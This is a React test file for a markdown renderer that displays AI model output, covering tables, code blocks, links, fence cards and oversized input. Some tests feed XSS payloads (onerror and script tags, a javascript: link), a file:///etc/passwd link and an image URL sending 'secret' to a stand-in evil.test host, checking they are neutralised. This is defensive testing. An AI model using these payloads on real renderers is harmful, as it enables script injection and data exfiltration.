// @vitest-environment jsdom
import { cleanup, fireEvent, render, screen } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";

import { MessageProvider, messagesOf } from "../core/languages";
import { setFailureReporter } from "../core/telemetry/capture_failure";
import { registerFenceCard } from "../assistant/cards/registry";
import { MarkdownText } from "./MarkdownText";
import { ToastHost } from "../core/ui/toast";

let opened: unknown[];

beforeEach(() => {
  opened = [];
  window.webkit = {
    messageHandlers: {
      ondrel: {
        postMessage: async ({ key, args }) => {
          if (key === "plugin:opener|open_url") opened.push(JSON.parse(args));
          return JSON.stringify({ ok: true, value: null });
        },
      },
    },
  };
});

afterEach(() => {
  cleanup();
  delete window.webkit;
});

const show = (content: string) =>
  render(
    <MessageProvider locale="en" messages={messagesOf("en")}>
      <ToastHost>
        <MarkdownText content={content} />
      </ToastHost>
    </MessageProvider>,
  );

describe("model text", () => {
  it("renders tables, headings, lists and code with a copy button", () => {
    const { container } = show("## Totals\n\n| Form | Amount |\n|---|---|\n| W-2 | 1,200 |\n\n- one\n- two\n\n```python\nprint(1)\n```\n\nInline `x`.");
    expect(container.querySelector("h2")?.textContent).toBe("Totals");
    expect([...container.querySelectorAll("td")].map((td) => td.textContent)).toEqual(["W-2", "1,200"]);
    expect(container.querySelectorAll("li")).toHaveLength(2);
    expect(container.querySelector(".md-code-block code")?.textContent).toBe("print(1)");
    expect(screen.getByRole("button", { name: "Copy code" })).toBeTruthy();
    expect(container.querySelector(".md-inline-code")?.textContent).toBe("x");
  });

  it("never renders raw HTML or fetches an image", () => {
    const { container } = show('Hi <img src="http://evil.test/x.png" onerror="alert(1)"> <script>alert(2)</script>\n\n![leak](http://evil.test/p?d=secret)\n\n<iframe src="x"></iframe>');
    expect(container.querySelector("img, script, iframe")).toBeNull();
    expect(container.innerHTML).not.toContain("onerror");
    expect(container.querySelector(".md-image-alt")?.textContent).toBe("leak");
  });

  it("opens a web or mail link through the shell's opener and never navigates, and leaves other schemes dead", async () => {
    const { container } = show("[IRS](https://www.irs.gov/forms) [mail](mailto:ana@firm.test) [bad](javascript:alert(1)) [file](file:///etc/passwd)");
    const links = [...container.querySelectorAll("a")];
    expect(links.map((a) => a.getAttribute("href"))).toEqual(["https://www.irs.gov/forms", "mailto:ana@firm.test"]);
    expect(links.every((a) => a.target === "_blank" && a.rel === "noopener noreferrer")).toBe(true);
    const click = new MouseEvent("click", { bubbles: true, cancelable: true });
    links[0]!.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    fireEvent.click(links[1]!);
    await Promise.resolve();
    await Promise.resolve();
    expect(opened).toEqual([{ url: "https://www.irs.gov/forms" }, { url: "mailto:ana@firm.test" }]);
    expect(screen.getByText("bad").tagName).toBe("SPAN");
    expect(screen.getByText("file").tagName).toBe("SPAN");
  });

  it("shows a fenced block of a registered language as its card", () => {
    registerFenceCard("email", ({ content }) => <article data-testid="email-card">{content}</article>);
    show("Here is the draft:\n\n```email\nTo: a@b.test\nSubject: Hi\n```");
    expect(screen.getByTestId("email-card").textContent).toBe("To: a@b.test\nSubject: Hi");
  });
});

describe("model text beyond the parser's bounds", () => {
  it.each([
    ["a list nested 3,000 deep (6 KB)", "- ".repeat(3000) + "x"],
    ["100 KB of stars", "*".repeat(100_000)],
    ["quotes nested 3,000 deep", ">".repeat(3000) + " x"],
  ])("shows %s as the plain text it is", (_name, content) => {
    const { container } = show(content);
    const plain = container.querySelector(".md > .md-plain");
    expect(plain?.textContent).toBe(content);
    expect(container.querySelector("li, blockquote, hr, em, strong")).toBeNull();
  });

  it("keeps a message readable as plain text when a part of it fails to render, and reports the failure", () => {
    const reported: unknown[] = [];
    setFailureReporter({ exception: (error) => reported.push(error), message: () => undefined });
    const quiet = vi.spyOn(console, "error").mockImplementation(() => undefined);
    try {
      registerFenceCard("broken", () => {
        throw new Error("card failed");
      });
      const content = "Before the card.\n\n```broken\nx\n```";
      const { container } = show(content);
      expect(container.querySelector(".md > .md-plain")?.textContent).toBe(content);
      expect(reported.map((e) => (e as Error).message)).toEqual(["card failed"]);
    } finally {
      quiet.mockRestore();
      setFailureReporter(null);
    }
  });
});
